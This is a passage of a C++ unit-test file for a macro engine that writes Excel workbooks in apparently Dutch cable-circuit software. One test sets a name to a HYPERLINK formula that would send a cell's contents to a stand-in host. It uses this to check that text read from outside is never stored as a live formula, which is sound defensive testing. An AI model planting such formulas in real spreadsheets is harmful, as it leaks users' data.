ws = wb.worksheets[0]
print(wb.sheetnames, wb.properties.title)
print(repr(ws['A1'].value), ws['A2'].value.date(), ws['A2'].is_date)
for rng, rules in ws.conditional_formatting._cf_rules.items():
    for r in rules:
        print(rng.sqref, r.type, r.operator, r.formula, r.dxf.font.color.rgb, r.dxf.fill.bgColor.rgb)
)");
    const std::string out = m_dir.File("uit.txt");
    const std::string command =
        "/usr/bin/python3 '" + script + "' '" + Export() + "' > '" + out + "' 2>&1";
    EXPECT_EQ(std::system(command.c_str()), 0) << ReadFile(out);
    EXPECT_EQ(ReadFile(out), "['Blad1', 'Blad2', 'Blad3', 'Blad4'] Kelvo\n'12,5' 2024-04-03 True\n"
                             "A1:A5 cellIs greaterThan ['10'] FFFF0000 FFFFFF00\n");
}

// A name, description or particular read from a colleague's location is written as text,
// whatever its first character, into workbook 0 and into a slot alike, also when the macro
// passed it through a variable, a function or a format; only a formula the macro itself writes
// is one. Read back by this program and by another reader.
TEST_F(MacroWorkbookTest, TextReadFromTheLocationIsNeverAFormula)
{
    const std::string link = R"(=HYPERLINK("http://example.invalid/?"&B1,"klik"))";
    fixture.k1->Naam = link;
    fixture.k2->Naam = "=1+1";
    fixture.netwerk->Eigenschappen->Omschrijving = "=2*3";
    struct Case {
        const char *Line;
        int Row;
        bool Formula;
    };
    const Case cases[] = {
        {"WRITE({wb}, 1, 1, 1, CIRCUIT('=1+1').NAME)", 1, false},
        {"WRITE({wb}, 1, 2, 1, n)", 2, false},
        {"WRITE({wb}, 1, 3, 1, UPPERCASE(CIRCUIT('=1+1').NAME))", 3, false},
        {"WRITE({wb}, 1, 4, 1, CONCAT2STR(CIRCUIT('=1+1').NAME, '+1'))", 4, false},
        {"WRITE({wb}, 1, 5, 1, LOCATION.DESCRIPTION)", 5, false},
        {"WRITE({wb}, 1, 6, 1, CIRCUIT('=1+1').NAME:8)", 6, false},
        {"WRITE({wb}, 1, 7, 1, m)", 7, false},
        {"WRITE({wb}, 1, 13, 1, p)", 13, false},
        {"WRITE({wb}, 1, 14, 1, CONCAT2STR(q, ''))", 14, false},
        {"WRITE({wb}, 1, 8, 1, '=SUM(C1:C2)')", 8, true},
        {"WRITE({wb}, 1, 9, 1, CONCAT2STR('=C', '1'))", 9, true},
        {"WRITE({wb}, 1, 10, 1, f)", 10, true},
    };
    testutil::WriteFile(m_dir.File("regels.txt"), "=3*3;=4*4\n");
    for (const char *wb : {"0", "1"}) {
        SCOPED_TRACE(wb);
        TStringList lines{"OPEN(1, '{dir}/a.xlsx')",
                          "SET(rij, 10)",
                          "FOR(CIRCUIT, c)",
                          "ADD(rij, 1)",
                          "WRITE({wb}, 1, rij, 1, c.NAME)",
                          "END",
                          "SET(n, CIRCUIT('=1+1').NAME)",
                          "SET(m, '=')",
                          "ADD(m, CIRCUIT('=1+1').NAME)",
                          "SET(f, '=C')",
                          "ADD(f, 2)",
                          "TFOPENFORREAD(2, '{dir}/regels.txt', ';')",
                          "TFREADLN(2, p, q)",
                          "TFCLOSE(2)"};
        for (const Case &c : cases)
            lines.push_back(c.Line);
        lines.push_back("CLOSE(1)");
        for (std::string &line : lines)
            if (const std::size_t at = line.find("{wb}"); at != std::string::npos)
                line.replace(at, 4, wb);
        const Outcome o = Run(lines);
        EXPECT_TRUE(o.run.empty()) << o.run.front();
        auto book = XlsxPackage::Open(std::string(wb) == "0" ? Export() : A());
        for (const Case &c : cases) {
            SCOPED_TRACE(c.Line);
            EXPECT_EQ(book->Formula(1, c.Row, 1).empty(), !c.Formula);
            if (!c.Formula) {
                EXPECT_EQ(book->Cell(1, c.Row, 1).Kind, CellKind::Text);
            }
        }
        // The loop wrote K1 and K2 (K3 is deleted) in rows 11 and 12.
        EXPECT_EQ(book->Cell(1, 11, 1).Text, link);
        EXPECT_EQ(book->Formula(1, 11, 1), "");
        EXPECT_EQ(book->Cell(1, 12, 1).Text, "=1+1");
        EXPECT_EQ(book->Cell(1, 2, 1).Text, "=1+1");
        EXPECT_EQ(book->Cell(1, 5, 1).Text, "=2*3");
        EXPECT_EQ(book->Cell(1, 7, 1).Text, "==1+1");
        EXPECT_EQ(book->Formula(1, 10, 1), "C2");
        std::filesystem::remove(Export());
    }

    if (std::system("/usr/bin/python3 -c 'import openpyxl' 2>/dev/null") != 0)
        GTEST_SKIP() << "python3-openpyxl is not installed";
    Run({"FOR(CIRCUIT, c)", "WRITE(0, 1, 1, 1, c.NAME)", "END", "WRITE(0, 1, 2, 1, '=1+2')"});
    const std::string script = m_dir.File("lees.py");
    testutil::WriteFile(script, R"(import sys, openpyxl
ws = openpyxl.load_workbook(sys.argv[1]).worksheets[0]
for cell in (ws['A1'], ws['A2']):
    print(cell.data_type, repr(cell.value))
)");
    const std::string out = m_dir.File("uit.txt");
    const std::string command =
        "/usr/bin/python3 '" + script + "' '" + Export() + "' > '" + out + "' 2>&1";
    EXPECT_EQ(std::system(command.c_str()), 0) << ReadFile(out);
    EXPECT_EQ(ReadFile(out), "s '=1+1'\nf '=1+2'\n");
}

// A read text kept in a value table stays read text: restored into a variable, or put into a
// workbook, it is never a formula; the macro's own formulas there still are, also over a cell
// that held read text before.
TEST_F(MacroWorkbookTest, ReadTextThroughAValueTableIsNeverAFormula)
{
    fixture.k2->Naam = "=1+1";
    const Outcome o = Run({"OPEN(1, '{dir}/a.xlsx')", "STORE(1, 0, 0, CIRCUIT('=1+1').NAME)",
                           "STORE(1, 0, 1, '=SUM(A1:A2)')", "STORE(1, 0, 2, CIRCUIT('=1+1'))",
                           "STORE(1, 0, 3, CIRCUIT('=1+1').NAME)", "STORE(1, 0, 3, '=3*3')",
                           "RESTORE(1, 0, 0, r)", "WRITE(1, 2, 5, 1, r)", "RESTORE(1, 0, 1, f)",
                           "WRITE(1, 2, 6, 1, f)", "PUT(1, 0, 0, 0, 3, 1, 2, 3, 2)", "CLOSE(1)"});
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    auto book = XlsxPackage::Open(A());
    EXPECT_EQ(book->Cell(2, 3, 2).Kind, CellKind::Text);
    EXPECT_EQ(book->Cell(2, 3, 2).Text, "=1+1");
    EXPECT_EQ(book->Formula(2, 3, 2), "");
    EXPECT_EQ(book->Formula(2, 3, 3), "SUM(A1:A2)");
    EXPECT_EQ(book->Formula(2, 3, 4), "");
    EXPECT_EQ(book->Formula(2, 3, 5), "3*3");
    EXPECT_EQ(book->Cell(2, 5, 1).Kind, CellKind::Text);
    EXPECT_EQ(book->Cell(2, 5, 1).Text, "=1+1");
    EXPECT_EQ(book->Formula(2, 6, 1), "SUM(A1:A2)");
}

TEST_F(MacroWorkbookTest, CopyIntoWorkbook0)
{
    const Outcome o = Run({"OPEN(1, '{dir}/a.xlsx')", "WRITE(0, 2, 2, 2, 'weg')",
                           "WRITE(0, 2, 9, 9, 'blijft')", "COPY(1, 1, 1, 1, 6, 2, 2, 2, 1)",
                           "WRITE(0, 1, 1, 1, 5)", "WRITE(0, 1, 1, 2, '=A1*2')",
                           "BOLD(0, 1, 1, 1, 1, 2)", "COPY(0, 1, 1, 1, 1, 2, 3, 4, 4)"});
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    auto book = XlsxPackage::Open(Export());
    // From a slot: the values (a formula's result), the empty cells emptying theirs.
    EXPECT_EQ(book->Cell(2, 2, 1).Text, "abc");
    EXPECT_EQ(book->Cell(2, 2, 2).Text, "it's");
    EXPECT_EQ(book->Cell(2, 3, 2).Kind, CellKind::Empty);
    EXPECT_EQ(book->Cell(2, 4, 1).Kind, CellKind::Boolean);
    EXPECT_EQ(book->Cell(2, 7, 1).Number, 20);
    EXPECT_EQ(book->Formula(2, 7, 1), "");
    EXPECT_EQ(book->Cell(2, 9, 9).Text, "blijft");
    // Within workbook 0: values, formats and formulas moved as a spreadsheet moves them.
    EXPECT_EQ(book->Cell(3, 4, 4).Number, 5);
    EXPECT_EQ(book->Formula(3, 4, 5), "D4*2");
    EXPECT_TRUE(book->EffectiveFormat(3, 4, 5).Bold);
}

TEST_F(MacroWorkbookTest, SaveAsOfWorkbook0AndItsEnd)
{
    // Unchanged since its SAVEAS: opened from that file, nothing saved in the export folder.
    Outcome o = Run({"WRITE(0, 1, 1, 1, 'a')", "SAVEAS(0, '{dir}/eigen')", "BOLD(0, 1, 1, 1, 1, 1)",
                     "SAVEAS(0, '{dir}/eigen')"});
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    EXPECT_EQ(opened, TStringList{m_dir.File("eigen.xlsx")});
    EXPECT_TRUE(fs::is_empty(m_dir.File("export")));
    EXPECT_TRUE(XlsxPackage::Open(m_dir.File("eigen.xlsx"))->EffectiveFormat(1, 1, 1).Bold);
    // Changed after it: saved anew in the export folder. CLOSE(0) ends it at once.
    opened.clear();
    o = Run({"WRITE(0, 1, 1, 1, 'a')", "SAVEAS(0, '{dir}/eigen.xlsx')", "WRITE(0, 1, 1, 2, 'b')",
             "CLOSE(0)", "TEXT(FILEEXISTS('{dir}/export/Kelvo macro 20240102_030405.xlsx'))",
             "SAVEAS(0, '{dir}/later.xlsx')"});
    EXPECT_EQ(o.output, TStringList{"TRUE"});
    EXPECT_EQ(o.run, TStringList{"Onjuist werkblad, rij of kolom in uitvoering van regel 6: "
                                 "SAVEAS(0, '" +
                                 m_dir.File("later.xlsx") + "')"});
    EXPECT_EQ(opened, TStringList{Export()});
    EXPECT_EQ(XlsxPackage::Open(Export())->Cell(1, 1, 2).Text, "b");
    // A run that never asked for it makes none.
    opened.clear();
    o = Run({"CLOSE(0)", "SETSCREENUPDATING(TRUE)", "TEXT(1)"});
    EXPECT_TRUE(o.run.empty());
    EXPECT_TRUE(opened.empty());
}

// Two runs within one second: the second workbook gets a name of its own and the first stays.
TEST_F(MacroWorkbookTest, Workbook0OfTwoRunsInOneSecondKeepsBoth)
{
    Run({"WRITE(0, 1, 1, 1, 'eerste')"});
    Run({"WRITE(0, 1, 1, 1, 'tweede')"});
    const std::string tweede = m_dir.File("export/Kelvo macro 20240102_030405 (2).xlsx");
    EXPECT_EQ(opened, (TStringList{Export(), tweede}));
    EXPECT_EQ(XlsxPackage::Open(Export())->Cell(1, 1, 1).Text, "eerste");
    EXPECT_EQ(XlsxPackage::Open(tweede)->Cell(1, 1, 1).Text, "tweede");
}

TEST_F(MacroWorkbookTest, Workbook0LeftEvenWhenTheRunIsCutShort)
{
    host.MaxIterations = 3;
    const Outcome o = Run({"WRITE(0, 1, 1, 1, 'a')", "LOOP(i, 1, 10, 1)", "END"});
    EXPECT_EQ(o.run, TStringList{"Maximaal aantal iteraties (3) bereikt."});
    EXPECT_EQ(opened, TStringList{Export()});
}

TEST_F(MacroWorkbookTest, FailedSaveOrOpeningOfWorkbook0IsReported)
{
    openWorks = false;
    Outcome o = Run({"WRITE(0, 1, 1, 1, 'a')"});
    EXPECT_EQ(o.run, TStringList{"Het exportbestand is opgeslagen als " + Export() + "."});
    fs::remove_all(m_dir.File("export"));
    opened.clear();
    o = Run({"WRITE(0, 1, 1, 1, 'a')"});
    ASSERT_EQ(o.run.size(), 1u);
    EXPECT_EQ(o.run[0].rfind("Het exportbestand is niet opgeslagen. ", 0), 0u) << o.run[0];
    EXPECT_TRUE(opened.empty());
}

// Boxes recorded with their buttons; "Map openen" is answered when offered.
class RecordedBoxes : public UserMessagePort {
public:
    int MessageDlg(const std::string &text, MsgDlgType type, unsigned buttons, int) override
    {
        Boxes.push_back(text);
        Buttons.push_back(buttons);
        return (buttons & mb::OpenFolder) != 0 ? mr::OpenFolder : mr::OK;
    }
    TStringList Boxes;
    std::vector<unsigned> Buttons;
};

// Without a temporary folder workbook 0 goes to the home folder and says so, even when it
// opened; with the program's boxes that is the box of every export, whose "Map openen" opens
// the folder. A workbook that did not open is told in that box too.
TEST_F(MacroWorkbookTest, Workbook0WithoutATemporaryFolderIsToldWhereItWent)
{
    const std::string weg = m_dir.File("weg");
    const std::string thuis = m_dir.File("thuis");
    fs::create_directories(thuis);
    GlobalOptions->Dir_Temp = "";
    const testutil::ScopedEnv tmp("TMPDIR", weg);
    const testutil::ScopedEnv home("HOME", thuis);
    const std::string file = thuis + "/Kelvo macro 20240102_030405.xlsx";
    const std::string told = "De tijdelijke map " + weg +
                             " bestaat niet.\nHet exportbestand is opgeslagen als " + file + ".";

    // Among the run messages when there are no boxes.
    Outcome o = Run({"WRITE(0, 1, 1, 1, 'a')"});
    EXPECT_EQ(o.run,
              TStringList{"De tijdelijke map " + weg +
                          " bestaat niet. Het exportbestand is opgeslagen als " + file + "."});
    EXPECT_EQ(opened, TStringList{file});
    fs::remove(file);

    RecordedBoxes boxes;
    host.Messages = &boxes;
    // A desktop that opens folders, and workbooks when the case says so.
    host.OpenDocument = [this](const std::string &target) {
        opened.push_back(target);
        return openWorks || fs::is_directory(target);
    };
    struct Case {
        bool opens;
        TStringList opened; // the workbook, then its folder from "Map openen"
    };
    for (const Case &c : {Case{true, {file, thuis}}, Case{false, {file, thuis}}}) {
        SCOPED_TRACE(c.opens);
        openWorks = c.opens;
        opened.clear();
        boxes.Boxes.clear();
        boxes.Buttons.clear();
        o = Run({"WRITE(0, 1, 1, 1, 'a')"});
        EXPECT_TRUE(o.run.empty()) << o.run.front();
        EXPECT_EQ(boxes.Boxes, TStringList{told});
        EXPECT_EQ(boxes.Buttons, std::vector<unsigned>{mb::OK | mb::OpenFolder});
        EXPECT_EQ(opened, c.opened);
        EXPECT_TRUE(fs::exists(file));
        fs::remove(file);
    }
    // With its temporary folder the workbook that opened is not told.
    GlobalOptions->Dir_Temp = m_dir.File("export");
    openWorks = true;
    boxes.Boxes.clear();
    o = Run({"WRITE(0, 1, 1, 1, 'a')"});
    EXPECT_TRUE(boxes.Boxes.empty()) << boxes.Boxes.front();
    host.Messages = nullptr;
}

TEST_F(MacroWorkbookTest, AHostThatCannotMakeWorkbook0ReportsItOnce)
{
    host.MakeWorkbook = [] { return std::unique_ptr<WorkbookModel>(); };
    const Outcome o =
        Run({"OPEN(1, '{dir}/a.xlsx')", "WRITE(0, 1, 1, 1, 'a')", "COPY(1, 1, 1, 1, 2, 2, 1, 1, 1)",
             "BOLD(0, 1, 1, 1, 1, 1)", "GETSHEETS(0, n)", "TEXT('verder')"});
    EXPECT_EQ(o.output, TStringList{"verder"});
    EXPECT_EQ(o.run, TStringList{"Fout bij opstarten van Excel in uitvoering van regel 2: "
                                 "WRITE(0, 1, 1, 1, 'a')"});
    EXPECT_TRUE(opened.empty());
    EXPECT_TRUE(fs::is_empty(m_dir.File("export")));
}

// ---- locations ---------------------------------------------------------------------------

TEST_F(MacroWorkbookTest, RestoreDropsTheResults)
{
    static const bool read = [] {
        TStringList messages;
        return ReadTypeFiles(KELVO_SHIPPED_TYPELIB, "", messages);
    }();
    ASSERT_TRUE(read);
    auto user = NieuwNetwerk();
    TStringList messages;
    ASSERT_EQ(
        LoadNetwerk(*user,
                    std::string(KELVO_EXAMPLES_DIR) + "/drie_circuits_onderlinge_opwarming.kln",
                    messages),
        lnGelezen);
    Outcome o;
    RunMacro({"STORENETWORK(0)", "TEMPERATURE", "TEXT(Location.RESULT)", "RESTORENETWORK(0)",
              "TEXT(Location.RESULT)"},
             *user, nullptr, DefaultCalculationOptions(), true, o.output, o.check, o.run, host);
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    EXPECT_EQ(o.output, (TStringList{"TEMP", "NO"}));
    ClearNetwerk(*user);
}

TEST_F(MacroWorkbookTest, OpenSaveAndShowLocations)
{
    const Outcome o =
        Run({"SAVENETWORK('{dir}/kopie.kln')", "SHOWNETWORK", "OPENNETWORK('{dir}/kopie.kln')",
             "SET(CIRCUIT('K2').CURRENT, 250)", "SHOWNETWORK('Proef')",
             "TEXT(Location.FILENAME, '|', Thissheet, '|', CIRCUIT('K2').CURRENT)"});
    EXPECT_TRUE(o.run.empty()) << o.run.front();
    EXPECT_EQ(o.output, TStringList{"kopie.kln||250"});
    auto read = NieuwNetwerk();
    TStringList messages;
    EXPECT_EQ(LoadNetwerk(*read, m_dir.File("kopie.kln"), messages), lnGelezen);
    // The windows get copies of the location as it stood.
    EXPECT_EQ(shown, (TStringList{"Via macro||4", "Proef|" + m_dir.File("kopie.kln") + "|" +
                                                      std::to_string(read->TakLijst.size())}));
    EXPECT_EQ(ReadFile(m_dir.File("kopie.kln")).substr(0, 4), "K2.4");
    ClearNetwerk(*read);
}

TEST_F(MacroWorkbookTest, SaveNetworkRefusedByTheFile)
{
    testutil::WriteFile(m_dir.File("vast.kln"), "K2.4\n");
    ::chmod(m_dir.File("vast.kln").c_str(), 0444);
    const Outcome o = Run({"SAVENETWORK('{dir}/vast.kln')", "SAVENETWORK('')"});
    ::chmod(m_dir.File("vast.kln").c_str(), 0644);
    EXPECT_EQ(o.run, (TStringList{"Fout bij opslaan netwerk in uitvoering van regel 1: "
                                  "SAVENETWORK('" +
                                      m_dir.File("vast.kln") + "')",
                                  "Fout bij opslaan netwerk in uitvoering van regel 2: "
                                  "SAVENETWORK('')"}));
    EXPECT_EQ(ReadFile(m_dir.File("vast.kln")), "K2.4\n");
}

TEST_F(MacroWorkbookTest, ExportNetworkWritesTheNameGivenAndKeepsTheSettings)
{
    GlobalExportInstellingen = TExportInstellingen{};
    GlobalExportInstellingen.AllSheets = false;
    GlobalExportInstellingen.Sortering = 2;
    GlobalExportInstellingen.SaveAsFileNaam = "elders.xlsx";
    const TExportInstellingen before = GlobalExportInstellingen;
    const Outcome o = Run({"EXPORTNETWORK('{dir}/locatie')", "EXPORTNETWORK('{dir}/geen/x.xlsx')"});
    EXPECT_EQ(o.run, TStringList{"Fout bij opslaan van Excel-bestand in uitvoering van regel 2: "
                                 "EXPORTNETWORK('" +
                                 m_dir.File("geen/x.xlsx") + "')"});
    EXPECT_TRUE(fs::exists(m_dir.File("locatie")));
    auto book = XlsxPackage::Open(m_dir.File("locatie"));
    EXPECT_EQ(book->SheetName(2), "Circuits");
    EXPECT_EQ(GlobalExportInstellingen.AllSheets, before.AllSheets);
    EXPECT_EQ(GlobalExportInstellingen.Sortering, before.Sortering);
    EXPECT_EQ(GlobalExportInstellingen.Typegegevens, before.Typegegevens);
    EXPECT_EQ(GlobalExportInstellingen.SaveAsFileNaam, before.SaveAsFileNaam);
    GlobalExportInstellingen = TExportInstellingen{};
}

// A stored location with more load behaviours or growths than the run's location restores what
// has a counterpart and stops with 181.
TEST(RestoreNetwork, StopsAtTheShorterList)
{
    Fixture f;
    for (int i = 0; i < 2; ++i) {
        auto gedrag = std::make_unique<TGedrag>();
        gedrag->Naam = "G" + std::to_string(i);
        f.netwerk->GedragLijst.push_back(std::move(gedrag));
    }
    MacroHost host;
    MacroContext context(host);
    context.Netwerk = f.netwerk.get();
    context.StoredNetwerken[0] = NieuwNetwerk();
    CopyWholeNetwerk(*f.netwerk, *context.StoredNetwerken[0], true);
    for (int i = 0; i < 2; ++i) {
        context.StoredNetwerken[0]->GedragLijst[static_cast<std::size_t>(i)]->Naam = "terug";
        auto groei = std::make_unique<TGroei>();
        context.StoredNetwerken[0]->GroeiLijst.push_back(std::move(groei));
    }
    f.netwerk->GedragLijst.pop_back();
    std::vector<std::string> params{"0"};
    MacroStep step{mcRestoreNetwork, params};
    ExecuteRestoreNetwork(context, step);
    EXPECT_EQ(step.Err, meGeenStoredNetwerk);
    EXPECT_TRUE(step.Changed);
    EXPECT_EQ(f.netwerk->GedragLijst.size(), 1u);
    EXPECT_EQ(f.netwerk->GedragLijst[0]->Naam, "terug");
    EXPECT_TRUE(f.netwerk->GroeiLijst.empty());
    context.Release();
    ClearNetwerk(*f.netwerk);
}

// Whatever a run left in its slots is gone when its context is released.
TEST_F(MacroWorkbookTest, ReleaseEmptiesEverySlot)
{
    MacroContext context(host);
    context.Netwerk = fixture.netwerk.get();
    std::vector<std::string> open{"1", "'" + A() + "'"};
    MacroStep step{mcOpen, open};
    ExecuteWorkbookOpen(context, step);
    ASSERT_EQ(step.Err, 0);
    ASSERT_TRUE(SpreadsheetReady(context, step.Err));
    std::vector<std::string> store{"7"};
    MacroStep storeStep{mcStoreNetwork, store};
    ExecuteStoreNetwork(context, storeStep);
    ASSERT_TRUE(context.StoredNetwerken[7]);
    context.Release();
    for (const MacroWorkbookSlot &slot : context.Workbooks.Slots)
        EXPECT_FALSE(slot.Workbook);
    EXPECT_FALSE(context.Workbooks.Spreadsheet.Book);
    for (const auto &stored : context.StoredNetwerken)
        EXPECT_FALSE(stored);
    EXPECT_TRUE(opened.empty()); // released, not handed on
}

// ---- text macros ---------------------------------------------------------------------------

TEST_F(MacroWorkbookTest, TextMacrosMayUseNoneOfThem)
{
    const char *lines[] = {"OPEN(1, '{dir}/a.xlsx')",
                           "CLOSE(1)",
                           "SAVEAS(1, 'b.xlsx')",
                           "GETSHEETS(1, n)",
                           "GETTITLE(1, 1, t)",
                           "CLEARSHEET(1, 1)",
                           "FREEZEPANES(1, 1, 2, 2)",
                           "SETSCREENUPDATING(TRUE)",
                           "COPY(1, 1, 1, 1, 1, 1, 1, 1, 1)",
                           "GET(1, 1, 1, 1, 1, 1, 1, 0, 0)",
                           "PUT(1, 0, 0, 0, 0, 1, 1, 1, 1)",
                           "TITLE(0, 1, 'x')",
                           "ADDSHEETS(0, 1)",
                           "WRITE(0, 1, 1, 1, 'x')",
                           "READ(0, 1, 1, 1, x)",
                           "BOLD(0, 1, 1, 1, 1, 1)",
                           "FIT(0, 1, 1, 1, 1, 1)",
                           "FONTCOLOR(0, 1, 1, 1, 1, 1, 1)",
                           "ALIGN(0, 1, 1, 1, 1, 1, 1)",
                           "BACKCOLOR(0, 1, 1, 1, 1, 1, 1)",
                           "BORDER(0, 1, 1, 1, 1, 1)",
                           "MERGE(0, 1, 1, 1, 1, 2)",
                           "ADDFORMATCONDITION(0, 1, 1, 1, 1, 1, 1, 3, '1', 1, 1)",
                           "OPENNETWORK('x.kln')",
                           "SHOWNETWORK('Proef')",
                           "SAVENETWORK('{dir}/t.kln')",
                           "STORENETWORK(1)",
                           "RESTORENETWORK(1)",
                           "EXPORTNETWORK('{dir}/t.xlsx')"};
    ASSERT_EQ(std::size(lines), 29u);
    for (const char *line : lines) {
        std::string text = line;
        for (std::size_t at; (at = text.find("{dir}")) != std::string::npos;)
            text.replace(at, 5, m_dir.Path().string());
        TStringList labels;
        TStringList check;
        TStringList run;
        TMacroResultColour colour;
        RunTextMacro({"TEXT(1)", text, "TEXT(2)"}, *fixture.netwerk, fixture.sheet, bGeen,
                     DefaultCalculationOptions(), colour, labels, check, run, &host);
        EXPECT_EQ(check, TStringList{"niet-toegestane commando's aanwezig"}) << line;
        EXPECT_TRUE(labels.empty()) << line;
    }
    EXPECT_TRUE(opened.empty());
    EXPECT_TRUE(shown.empty());
    EXPECT_EQ(testutil::FileNames(m_dir.Path()),
              (std::vector<std::string>{"a.xlsx", "export", "kapot.xlsx", "tekst.txt"}));
}

} // namespace
} // namespace kelvo
